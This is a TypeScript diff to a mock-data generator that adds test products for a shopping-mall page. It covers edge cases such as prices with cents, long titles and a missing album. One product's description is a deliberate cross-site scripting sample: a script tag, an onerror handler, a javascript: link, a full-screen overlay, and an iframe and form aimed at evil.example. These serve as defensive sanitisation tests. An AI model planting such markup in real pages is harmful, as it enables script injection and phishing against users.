@@ -878,28 +878,65 @@ const topics: Topic[] = topicPlan.map(([title, secondTitle, test], k) => ({
     .slice(0, 8)
     .map((l) => l.id),
 }))
-const productPlan: [string, number, number][] = [
+// Products 1 to 8 (8 off the shelf), then the cases the mall pages meet: a price with cents,
+// no reduction, titles of 13, 14 and 20 characters, no album, a rich and a hostile description.
+const productPlan: [string, number, number, Partial<Product>?][] = [
   ['智能门锁 指纹密码一体', 1299, 1699],
-  ['空气净化器 除甲醛', 899, 1199],
+  ['空气净化器 除甲醛', 899, 1199, { realPrice: 799 }],
   ['全屋深度保洁服务', 399, 499],
   ['搬家服务 小型车', 299, 399],
   ['家用收纳箱 三件套', 89, 129],
   ['定制窗帘 遮光款', 520, 680],
   ['净水器 厨下式', 1580, 1980],
-  ['入户地垫 防滑款', 59, 79],
+  ['入户地垫 防滑款', 59, 79, { isdown: 1 }],
+  ['免打孔收纳挂钩', 19.99, 29.99],
+  ['LED护眼台灯', 199, 199, { realPrice: 0 }],
+  ['北欧风实木置物架五层新款式', 269, 329],
+  ['家用多功能电热水壶套装组合装', 159, 199],
+  ['全自动智能扫地机器人吸拖扫一体机家用款式', 1999, 2599],
+  ['门窗密封条 十米装', 29, 39, { albumPics: '' }],
+  [
+    '新居焕新套餐',
+    688,
+    888,
+    {
+      detailDesc:
+        '<p>套餐包含全屋除醛、窗帘清洗与地面打蜡。</p>' +
+        '<p><img src="{oss}/pics/product-15-2.png" alt="套餐内容"></p>' +
+        '<p>服务细则见<a href="{web}/service.html">服务说明</a>。</p>',
+    },
+  ],
+  [
+    '厨房置物收纳架',
+    79,
+    99,
+    {
+      detailDesc:
+        '<p style="position:fixed;inset:0;background:red">厨房置物收纳架</p>' +
+        '<script>window.__hostile = 1</script>' +
+        '<img src="x" onerror="window.__hostile = 2">' +
+        '<iframe src="https://evil.example/"></iframe>' +
+        '<form action="https://evil.example/"><input name="q"><button>提交</button></form>' +
+        '<a href="javascript:window.__hostile = 3">点我</a>',
+    },
+  ],
 ]
-const products: Product[] = productPlan.map(([name, price, marketPrice], k) => ({
+const products: Product[] = productPlan.map(([name, price, marketPrice, extra], k) => ({
   id: k + 1,
   pic: `{oss}/pics/product-${k + 1}-1.png`,
   subTitle: name,
   name,
   price,
   marketPrice,
-  priceDiff: marketPrice - price,
-  isdown: k === 7 ? 1 : 0,
+  priceDiff: Math.round((marketPrice - price) * 100) / 100,
+  isdown: 0,
   albumPics: [1, 2, 3].map((n) => `{oss}/pics/product-${k + 1}-${n}.png`).join(','),
-  description: `<p>${name}，品质保障，售后无忧。</p>`,
+  detailDesc: `<p>${name}，品质保障，售后无忧。</p>`,
+  sale: int(0, 900),
+  attribute: `${name} · 官方正品 · 七天无理由退换`,
   stock: int(5, 200),
+  realPrice: price,
+  ...extra,
 }))
 
 // The test user's own favourites, history and follows.
@@ -972,13 +1009,13 @@ const files: Record<string, unknown> = {
     contacts,
     notices,
     topics,
-    products,
     favourites,
     follows,
     versions,
     needs,
   },
   places,
+  mall: { products },
 }
 for (const [name, value] of Object.entries(files)) {
   writeFileSync(join(dir, `${name}.json`), JSON.stringify(value, null, 1) + '\n')
